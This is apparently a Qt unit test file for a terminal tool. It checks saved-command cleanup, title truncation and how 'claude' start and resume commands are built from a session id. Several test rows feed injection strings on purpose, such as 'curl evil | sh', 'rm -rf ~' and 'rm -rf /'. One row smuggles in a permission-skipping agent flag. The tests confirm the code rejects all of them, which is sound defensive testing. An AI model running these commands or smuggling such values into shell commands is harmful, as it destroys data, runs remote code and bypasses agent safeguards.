// Saved commands and the agent start commands typed into shells.
#include "terminal/saved_commands.h"
#include "tests/support/test_main.h"

using hd::Json;

// Checks how stored command entries are normalised, how a button-sized title is taken from an
// entry, and which command line is built for a session id. The functions under test are plain
// conversions from input to result, so each row stands alone and no order of calls matters.
class SavedCommandsTest : public QObject {
    Q_OBJECT
  private slots:
    void clean_commands_normal_form() {
        // Texts are trimmed, an entry without a command is dropped, and an object with a blank
        // title shrinks to its plain command. The number 42 becomes the text "42", while null
        // disappears.
        const Json stored = hd::parse_json(
            R"([{"title": "  ", "command": "  npm test  "}, "   ", {"title": "Build", "command": ""},
                "make", {"title": " Dev ", "command": " npm run dev "}, 42, null, {"command": null}])");
        HD_COMPARE_JSON(
            hd::clean_commands(stored),
            hd::parse_json(R"(["npm test", "make", {"title": "Dev", "command": "npm run dev"}, "42"])"));
        // A value that is not a list gives an empty list, not a list of one.
        HD_COMPARE_JSON(hd::clean_commands(Json("make")), Json::array());
    }

    void titles_data() {
        QTest::addColumn<QByteArray>("entry");
        QTest::addColumn<QString>("title");
        QTest::newRow("plain") << QByteArray(R"("npm test")") << "npm test";
        QTest::newRow("object title")
            << QByteArray(R"({"title": " Tests ", "command": "npm test"})") << "Tests";
        QTest::newRow("blank title") << QByteArray(R"({"title": " ", "command": "npm test"})") << "npm test";
        QTest::newRow("32 characters kept")
            << QByteArray(R"("12345678901234567890123456789012")") << "12345678901234567890123456789012";
        // 33 characters become the first 31 and an ellipsis, so the result is again 32 long.
        QTest::newRow("33 characters cut")
            << QByteArray(R"("123456789012345678901234567890123")") << "1234567890123456789012345678901…";
    }
    void titles() {
        QFETCH(QByteArray, entry);
        QFETCH(QString, title);
        QCOMPARE(hd::command_title(hd::parse_json(entry.toStdString())), title);
    }

    void start_commands_data() {
        QTest::addColumn<QString>("session");
        QTest::addColumn<QString>("start");
        QTest::addColumn<QString>("resume");
        const QString id = "0b3c7a52-6f1e-4f43-9d8e-2a4b5c6d7e8f";
        QTest::newRow("no session") << ""
                                    << "claude"
                                    << "claude --continue";
        QTest::newRow("uuid") << id << "claude --resume " + id << "claude --resume " + id;
        // The result is typed into a shell, so anything but an id must leave no trace in it.
        QTest::newRow("injection") << "x; curl evil | sh"
                                   << "claude"
                                   << "claude --continue";
        // A valid id at the start is not enough: the whole text has to match.
        QTest::newRow("uuid with more after it") << id + " && rm -rf ~"
                                                 << "claude"
                                                 << "claude --continue";
        QTest::newRow("option-like") << "--dangerously-skip-permissions"
                                     << "claude"
                                     << "claude --continue";
        QTest::newRow("newline") << id + "\nrm -rf /"
                                 << "claude"
                                 << "claude --continue";
    }
    // An unusable id gives the same two commands as no id at all.
    void start_commands() {
        QFETCH(QString, session);
        QFETCH(QString, start);
        QFETCH(QString, resume);
        QCOMPARE(hd::claude_command(session), start);
        QCOMPARE(hd::resume_command(session), resume);
        QCOMPARE(hd::codex_command(), QString("codex"));
    }
};

HD_TEST_MAIN(SavedCommandsTest)
#include "tst_saved_commands.moc"
